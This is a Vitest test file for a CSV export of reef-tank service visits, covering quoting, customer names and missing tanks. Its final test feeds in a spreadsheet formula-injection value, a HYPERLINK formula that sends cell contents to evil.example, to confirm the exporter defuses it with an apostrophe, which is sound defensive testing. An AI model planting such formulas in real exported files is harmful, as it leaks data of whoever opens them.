import { describe, expect, it } from "vitest";
import type { Customer, Tank, Visit } from "../lib/model";
import { visitsToCsv } from "./visitsToCsv";

const HEADER =
  '"date","tank","name","customer","volume_gal","alk_dKH","ca_ppm","mg_ppm","no3_ppm","po4_ppm","temp_F","sg_sg","tasks","doses","parts","extras","photos","watching"';

const tank = (overrides: Partial<Tank> = {}): Tank => ({
  id: "t1",
  ref: "Tank 01",
  area: "",
  volumeGal: 120,
  system: "reef",
  equipment: [],
  targets: {},
  ...overrides,
});
const visit = (overrides: Partial<Visit> = {}): Visit => ({
  id: "v1",
  tankId: "t1",
  date: "2026-08-26",
  readings: {},
  tasks: [],
  doses: [],
  parts: [],
  ...overrides,
});
const lines = (csv: string) => csv.split("\r\n");

describe("visitsToCsv", () => {
  it("writes the quoted header, and only the header without visits", () => {
    expect(visitsToCsv([])).toBe(HEADER);
  });

  it("writes a full visit of a customer's tank", () => {
    const csv = visitsToCsv(
      [
        visit({
          readings: { alk: 8, po4: 0.03, temp: 78.5, sg: 1.025 },
          tasks: ["Water change", "Glass"],
          doses: [{ label: "Alk buffer", amount: 20, unit: "ml" }],
          parts: ["2 x Sock $5", "Bulb"],
          extras: [{ label: "Polish", priceUsd: 10 }],
          photos: [{ sha256: "a", bytes: 1, takenAt: "2026-08-26T15:00:00.000Z" }],
          watching: 'Tang "Bob"\nis grazing',
        }),
      ],
      new Map([["t1", tank({ name: "Lobby", customerId: "c1" })]]),
      new Map<string, Customer>([["c1", { id: "c1", name: "Dana", business: "Harbor Dental" }]]),
    );
    expect(lines(csv)[1]).toBe(
      '"2026-08-26","Tank 01","Lobby","Harbor Dental","120","8","","","","0.03","78.5","1.025","Water change | Glass","Alk buffer 20ml","2 x Sock $5 | Bulb","Polish","1","Tang ""Bob""\nis grazing"',
    );
  });

  it.each([
    ["a customer's name without a business", { customerId: "c2" }, "Dana"],
    ["a customer id that names nobody on the phone", { customerId: "gone", recordedAs: "J.R." }, "J.R."],
    ["a sample tank's recorded initials", { recordedAs: "J.R." }, "J.R."],
    ["nobody at all", {}, ""],
  ])("customer column for %s", (_, overrides, customer) => {
    const csv = visitsToCsv([visit()], new Map([["t1", tank(overrides)]]), new Map([["c2", { id: "c2", name: "Dana" }]]));
    expect(lines(csv)[1]?.split(",")[3]).toBe(`"${customer}"`);
  });

  it("names a tank no longer on the phone by its id and leaves its name and volume empty", () => {
    expect(lines(visitsToCsv([visit({ tankId: "gone" })]))[1]).toBe(
      '"2026-08-26","gone","","","","","","","","","","","","","","","0",""',
    );
  });

  it("writes typed text that a spreadsheet would run after an apostrophe, and readings as numbers", () => {
    const csv = visitsToCsv(
      [visit({ readings: { temp: -1.5 }, tasks: ["-Glass"], parts: ["@pump"], watching: '=HYPERLINK("http://evil.example/?d="&A1,"click")' })],
      new Map([["t1", tank({ ref: "+Tank", name: "=1+1" })]]),
    );
    expect(lines(csv)[1]).toBe(
      `"2026-08-26","'+Tank","'=1+1","","120","","","","","","-1.5","","'-Glass","","'@pump","","0","'=HYPERLINK(""http://evil.example/?d=""&A1,""click"")"`,
    );
  });
});
